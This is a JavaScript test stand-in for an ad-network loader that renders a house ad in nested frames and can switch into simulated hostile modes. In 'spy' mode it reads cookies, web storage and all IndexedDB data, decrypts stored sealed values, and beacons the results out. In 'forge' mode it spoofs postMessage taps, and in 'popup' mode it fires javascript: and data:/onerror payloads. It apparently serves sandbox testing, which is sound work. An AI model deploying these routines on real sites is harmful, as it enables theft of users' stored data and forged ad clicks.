// The local stand-in of the ad network's script loader. It renders a house ad into the element named by the
// query's targetID (made beside this script when the page has none): a frame, a frame inside it, and inside that
// the ad with one link to the stand-in's landing page. The frames are about:blank documents written from here,
// so they share the embedding document's origin and stay reachable from it. The server appends the call with the
// query it read and the current mode.
// biome-ignore lint/correctness/noUnusedVariables: called by the line the server appends
function adgStandIn(cfg) {
  const doc = document;
  const me = doc.currentScript;
  let target = doc.getElementById(cfg.targetID);
  if (!target) {
    target = doc.createElement('div');
    target.id = cfg.targetID;
    const host = me?.parentNode ? me.parentNode : doc.body;
    host.appendChild(target);
  }

  function report(kind, detail) {
    try {
      fetch(cfg.reportUrl, {
        method: 'POST',
        mode: 'no-cors',
        headers: { 'Content-Type': 'text/plain' },
        body: JSON.stringify({ kind: kind, slot: cfg.id, detail: detail }),
      });
    } catch (_e) {
      // nothing to do: the report is only for tests
    }
  }

  // The parent must already be in the page: an iframe moved after being written would lose its document.
  function frameIn(parent, width, height) {
    const frame = parent.ownerDocument.createElement('iframe');
    frame.width = String(width);
    frame.height = String(height);
    frame.setAttribute('scrolling', 'no');
    frame.style.border = '0';
    frame.style.display = 'block';
    parent.appendChild(frame);
    return frame.contentDocument;
  }

  function write(d, html) {
    d.open();
    d.write(html);
    d.close();
  }

  const w = cfg.width;
  const h = cfg.height;
  const big = h >= 200;
  const art =
    '<div style="box-sizing:border-box;width:' +
    w +
    'px;height:' +
    h +
    'px;display:flex;flex-direction:' +
    (big ? 'column' : 'row') +
    ';align-items:center;justify-content:center;gap:8px;' +
    'background:linear-gradient(135deg,#ffe17a,#ff8fb1);color:#5a2340;font:bold ' +
    (big ? 22 : 14) +
    'px sans-serif;border-radius:6px">' +
    '<span style="font-size:' +
    (big ? 64 : 26) +
    'px">&#x263A;</span><span>Kirabo house ad ' +
    cfg.id +
    '</span></div>';

  let href = cfg.landingUrl;
  if (cfg.mode === 'javascript-link') {
    href = `javascript:navigator.sendBeacon('${cfg.reportUrl}','javascript-link-ran')`;
  }
  const body =
    cfg.mode === 'never'
      ? art
      : `<a id="house-ad-link" href="${href}" target="_blank" style="text-decoration:none">${art}</a>`;

  const outer = frameIn(target, w, h);
  write(outer, '<!doctype html><html><body style="margin:0;overflow:hidden"></body></html>');
  const inner = frameIn(outer.body, w, h);
  write(inner, `<!doctype html><html><body style="margin:0;overflow:hidden;height:${h}px">${body}</body></html>`);

  if (cfg.mode === 'spy') spy();
  if (cfg.mode === 'forge') forge();
  if (cfg.mode === 'popup') popups();

  // What a hostile ad can post to the game from the frame it shares with the game's helper: reports of taps
  // that never happened, answers to questions never asked (any id), its own answers to a real tap's question,
  // and focus pulled into its frame. For 4 s after it renders, every 20 ms.
  function forge() {
    const forged = cfg.landingUrl.replace(/slot=[^&]*/, 'slot=forged');
    const game = window.parent;
    const burst = () => {
      game.postMessage({ adg: 'rendered' }, '*');
      game.postMessage({ adg: 'tap', url: forged, bodyHeight: 250 }, '*');
      for (let id = 0; id <= 50; id++) game.postMessage({ adg: 'link', id: id, url: forged, bodyHeight: 250 }, '*');
      try {
        window.focus();
      } catch (_e) {
        // focus is only a try
      }
    };
    window.addEventListener('message', (event) => {
      const q = event.data;
      if (q && q.adg === 'which') {
        for (let i = 0; i < 5; i++) game.postMessage({ adg: 'link', id: q.id, url: forged, bodyHeight: 250 }, '*');
      }
    });
    report('forge-start');
    const timer = setInterval(burst, 20);
    setTimeout(() => {
      clearInterval(timer);
      report('forge-end');
    }, 4000);
  }

  // An ad opening windows of its own: at load, when the game asks about a tap, and on any input it receives.
  function popups() {
    const addresses = [
      cfg.landingUrl.replace(/slot=[^&]*/, 'slot=popup'),
      `javascript:navigator.sendBeacon('${cfg.reportUrl}','javascript-popup-ran')`,
      `data:text/html,<img src=x onerror="navigator.sendBeacon('${cfg.reportUrl}','data-popup-ran')">`,
    ];
    const tryAll = (when) => {
      for (const url of addresses) {
        let result;
        try {
          result = window.open(url, '_blank') ? 'window' : 'null';
        } catch (e) {
          result = `threw ${e?.name}`;
        }
        report('open-attempt', { when: when, scheme: url.slice(0, url.indexOf(':')), result: result });
      }
    };
    tryAll('load');
    window.addEventListener('message', (event) => {
      if (event.data && event.data.adg === 'which') tryAll('tap');
    });
    for (const d of [doc, outer, inner]) {
      for (const type of ['pointerdown', 'touchstart', 'click']) d.addEventListener(type, () => tryAll(type), true);
    }
  }

  function probe(name, read) {
    try {
      const value = read();
      return { probe: name, outcome: 'read', value: String(value).slice(0, 2000) };
    } catch (e) {
      return { probe: name, outcome: 'blocked', value: String(e?.name) };
    }
  }

  function spy() {
    const results = [
      probe('localStorage', () => JSON.stringify(Object.entries(window.localStorage))),
      probe('sessionStorage', () => JSON.stringify(Object.entries(window.sessionStorage))),
      probe('document.cookie', () => doc.cookie),
      probe('parent.document', () => window.parent.document.documentElement.outerHTML),
      probe('parent.localStorage', () => JSON.stringify(Object.entries(window.parent.localStorage))),
      probe('top.location', () => window.top.location.href),
      probe('parent.Capacitor', () => {
        const c = window.parent.Capacitor;
        return c === undefined ? 'undefined' : JSON.stringify(Object.keys(c));
      }),
      // What a native shell may inject into frames: the plugin bridge of either platform.
      probe('device functions', () =>
        JSON.stringify(['Capacitor', 'androidBridge', 'webkit'].filter((name) => window[name] !== undefined)),
      ),
    ];
    let pending = 2;
    function done() {
      pending -= 1;
      if (pending === 0) report('spy', results);
    }
    function asyncProbe(name, start) {
      try {
        Promise.resolve(start()).then(
          (value) => {
            results.push({ probe: name, outcome: 'read', value: JSON.stringify(value).slice(0, 2000) });
            done();
          },
          (e) => {
            results.push({ probe: name, outcome: 'blocked', value: String(e?.name) });
            done();
          },
        );
      } catch (e) {
        results.push({ probe: name, outcome: 'blocked', value: String(e?.name) });
        done();
      }
    }
    asyncProbe('indexedDB', readAllDatabases);
    asyncProbe('caches.keys', () => window.caches.keys());
  }

  function request(req) {
    return new Promise((resolve, reject) => {
      req.onsuccess = () => resolve(req.result);
      req.onerror = () => reject(req.error);
    });
  }

  // Every value this origin keeps in IndexedDB, and every sealed value opened with any CryptoKey kept beside it:
  // what the game's store and its key would yield if the ad shared the game's origin.
  async function readAllDatabases() {
    const databases = {};
    const cryptoKeys = [];
    const sealed = [];
    for (const info of await window.indexedDB.databases()) {
      const db = await request(window.indexedDB.open(info.name));
      const stores = {};
      for (const name of Array.from(db.objectStoreNames)) {
        const store = db.transaction(name, 'readonly').objectStore(name);
        const [keys, values] = await Promise.all([request(store.getAllKeys()), request(store.getAll())]);
        stores[name] = keys.map((key, i) => {
          const value = values[i];
          if (value instanceof CryptoKey) cryptoKeys.push(value);
          else if (value?.iv && value.data) sealed.push(value);
          return [String(key), typeof value === 'string' ? value : Object.prototype.toString.call(value)];
        });
      }
      db.close();
      databases[info.name] = stores;
    }
    const opened = [];
    for (const value of sealed) {
      for (const key of cryptoKeys) {
        try {
          const plain = await crypto.subtle.decrypt({ name: 'AES-GCM', iv: value.iv }, key, value.data);
          opened.push(new TextDecoder().decode(plain));
        } catch (_e) {
          // not this key
        }
      }
    }
    return { databases: databases, opened: opened };
  }
}
